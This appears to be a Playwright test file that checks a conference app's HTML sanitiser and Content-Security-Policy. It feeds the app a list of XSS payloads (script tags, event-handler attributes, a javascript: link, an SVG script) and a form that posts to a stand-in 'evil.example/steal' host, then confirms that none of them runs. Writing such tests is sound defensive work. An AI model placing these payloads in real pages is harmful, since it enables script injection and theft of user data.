import { expect, test } from './fixtures';
import { event, kThreeDays, makeScenario } from './scenarios';

/**
 * Payloads that can run write a word of their own to `window.__owned`, so a failed comparison
 * names the one that ran last. The first paragraph is harmless and proves that the markup was
 * cleaned, not dropped whole.
 */
const kHostile = [
  '<p>Safe words stay.</p>',
  '<script>window.__owned = "script"</script>',
  '<img src="/files/missing.png" onerror="window.__owned = \'onerror\'" alt="broken">',
  '<a href="javascript:window.__owned = \'link\'">tap me</a>',
  '<p onclick="window.__owned = \'click\'">click me</p>',
  '<form action="https://evil.example/steal"><input name="q"><button>Send</button></form>',
  '<iframe src="https://evil.example/frame"></iframe>',
  '<style>body { display: none }</style>',
  '<svg><script>window.__owned = "svg"</script></svg>',
].join('');

test.use({
  now: '2026-06-15T10:00:00+02:00',
  scenario: makeScenario({
    conference: { ...kThreeDays, shouldLogin: false, description: kHostile },
    schedule: [
      event({ id: 'e1', name: 'Hostile talk', from: '2026-06-15T09:30:00+02:00', body: kHostile }),
    ],
  }),
});

test('backend HTML with scripts, handlers and javascript: links runs nothing', async ({ page }) => {
  await page.goto('/');
  const views = page.locator('.menvora-html');

  // Home (links not acted upon), then the event page (links opened outside).
  await expect(views.getByText('Safe words stay.')).toBeVisible();
  // An `onclick` handler and a `javascript:` link stay silent until used, so both need a real
  // click.
  await views.getByText('tap me').click();
  await views.getByText('click me').click();

  await page.getByRole('tab', { name: 'Program' }).click();
  await page.getByText('Hostile talk').click();
  const body = page.locator('.event-page .menvora-html');
  await expect(body.getByText('Safe words stay.')).toBeVisible();
  await body.getByText('tap me').click();
  await body.getByText('click me').click();

  // The number of views guards the zeros: without a `.menvora-html` on the page, every other count
  // would be 0 too.
  const found = await page.evaluate(() => {
    const html = [...document.querySelectorAll('.menvora-html')];
    const elements = html.flatMap((view) => [...view.querySelectorAll('*')]);
    return {
      owned: (window as { __owned?: unknown }).__owned ?? null,
      forbidden: elements.filter((e) =>
        /^(script|iframe|form|input|button|style)$/i.test(e.tagName),
      ).length,
      handlers: elements.filter((e) => [...e.attributes].some((a) => a.name.startsWith('on')))
        .length,
      scriptLinks: elements.filter((e) => /^\s*javascript:/i.test(e.getAttribute('href') ?? ''))
        .length,
      views: html.length,
    };
  });
  // The programme's card and the event page; the home tab left the screen with its view.
  expect(found).toEqual({ owned: null, forbidden: 0, handlers: 0, scriptLinks: 0, views: 2 });
  // Had the hostile `style` applied, the body would be hidden.
  await expect(page.locator('body')).toBeVisible();
  expect(new URL(page.url()).pathname).toBe('/');
});

test('the home tab draws the description kept sanitised from the last visit, without the sanitiser, and it runs nothing', async ({
  page,
}) => {
  await page.goto('/');
  await expect(page.locator('.menvora-html').getByText('Safe words stay.')).toBeVisible();

  // The sanitiser's code cannot come: only what was kept sanitised can show the text now.
  await page.route('**/assets/html_view-*.js', (route) => route.abort());
  await page.reload();
  const view = page.locator('.menvora-html');
  await expect(view.getByText('Safe words stay.')).toBeVisible();
  await view.getByText('tap me').click();
  await view.getByText('click me').click();
  const found = await page.evaluate(() => {
    const elements = [...document.querySelectorAll('.menvora-html *')];
    return {
      owned: (window as { __owned?: unknown }).__owned ?? null,
      forbidden: elements.filter((e) =>
        /^(script|iframe|form|input|button|style)$/i.test(e.tagName),
      ).length,
      handlers: elements.filter((e) => [...e.attributes].some((a) => a.name.startsWith('on')))
        .length,
      scriptLinks: elements.filter((e) => /^\s*javascript:/i.test(e.getAttribute('href') ?? ''))
        .length,
    };
  });
  expect(found).toEqual({ owned: null, forbidden: 0, handlers: 0, scriptLinks: 0 });
  expect(new URL(page.url()).pathname).toBe('/');
});

test('the page carries a Content-Security-Policy that allows scripts from the app only', async ({
  page,
}) => {
  await page.goto('/');
  const policy = await page
    .locator('meta[http-equiv="Content-Security-Policy"]')
    .getAttribute('content');
  expect(policy).toContain("script-src 'self'");
  expect(policy).toContain("object-src 'none'");
});
